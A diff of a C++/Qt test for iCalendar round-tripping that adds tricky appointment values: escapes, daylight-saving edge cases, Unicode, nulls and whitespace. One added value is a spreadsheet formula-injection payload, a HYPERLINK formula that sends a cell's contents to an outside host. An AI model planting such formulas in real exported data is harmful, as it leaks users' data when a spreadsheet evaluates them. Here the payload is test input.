@@ -141,17 +141,16 @@ void ICalendarTest::roundTripGivesTheSameAppointments_data()
         "07/15/2003 09:30|Jones, Mary|Paid; \"cash\"",
         "07/15/2003 09:30|Jones, Mary|Paid; \"cash\"",
         "12/31/2003 23:45|Back\\slash \\n and \\, and ;|a:b;c,d\\e",
-        "01/01/2004 00:00|" + longName + "|" + longName,
-        "02/29/2004 06:15||no name",
-        "03/28/2004 02:30|Night owl|",
-        "04/04/2004 02:30|In the hour New York skips|",
+        "01/01/2004 00:00|" + longName + "|" + longName, "02/29/2004 06:15||no name",
+        "03/28/2004 02:30|Night owl|", "04/04/2004 02:30|In the hour New York skips|",
         "10/26/2003 01:30|In the hour New York repeats|",
         "7/5/2003 9:30|Short form|written in the standard form",
         "11/02/2003 01:30|Ünïcödé 日本語 Ελληνικά|مرحبا",
         QStringLiteral("08/01/2003 10:00|Ann%1Smith|paid%1 in cash").arg(QChar(0)),
-        "08/02/2003 10:00|  Spaced Ann  |\t a tab and spaces \t",
-        "08/03/2003 10:00|   |   ",
+        "08/02/2003 10:00|  Spaced Ann  |\t a tab and spaces \t", "08/03/2003 10:00|   |   ",
         "08/04/2003 10:00| \\, | ;: ",
+        // As typed: only CSV guards against spreadsheet formulas.
+        "08/06/2003 10:00|=HYPERLINK(\"http://example.com/?\"&A1)|@SUM(A1) -1 +1",
         "08/05/2003 10:00|Folded" + QString(100, u' ') + "|" + QString(80, u' ') + "in the middle" +
             QString(80, u' ')};
     QTest::newRow("awkward values in Kathmandu (+05:45)")
